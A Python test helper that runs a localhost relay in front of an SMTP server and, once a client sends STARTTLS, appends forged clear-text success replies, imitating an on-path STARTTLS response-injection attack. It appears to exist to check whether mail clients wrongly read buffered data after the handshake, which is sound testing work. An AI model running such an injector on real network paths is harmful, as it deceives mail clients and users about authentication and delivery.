"""A relay on the path to an SMTP server that injects clear-text replies.

Usage: starttls_inject.py LISTEN_PORT SERVER_PORT LOG

Relays each connection both ways to the server on 127.0.0.1:SERVER_PORT.
Once the client has sent STARTTLS, the server's next bytes (its 220 answer)
go out with forged success replies appended in the same write, as an
attacker on the path would send them: a client that keeps reading its
buffer after the handshake finds every later command answered, whatever the
real server says. Writes "listening" to LOG once it accepts connections and
runs until it is killed.
"""
import os
import socket
import sys
import threading

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), '..'))
from socket_relay import pump  # noqa: E402

FORGED = (b'250 forged hello\r\n334 VXNlcm5hbWU6\r\n334 UGFzc3dvcmQ6\r\n235 forged welcome\r\n'
          b'250 forged sender\r\n250 forged recipient\r\n354 forged go ahead\r\n250 forged queued\r\n'
          b'221 forged bye\r\n')


def relay(client, server):
    state = {'armed': False, 'injected': False}

    def watch(data):
        if b'STARTTLS' in data.upper():
            state['armed'] = True
        return data

    def inject(data):
        if state['armed'] and not state['injected']:
            state['injected'] = True
            return data + FORGED
        return data

    threading.Thread(target=pump, args=(client, server, watch), daemon=True).start()
    pump(server, client, inject)


listen_port, server_port, log = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
listener = socket.socket()
listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
listener.bind(('127.0.0.1', listen_port))
listener.listen(8)
with open(log, 'a') as f:
    f.write('listening\n')
while True:
    conn, _ = listener.accept()
    try:
        upstream = socket.create_connection(('127.0.0.1', server_port))
    except OSError:
        conn.close()
        continue
    threading.Thread(target=relay, args=(conn, upstream), daemon=True).start()
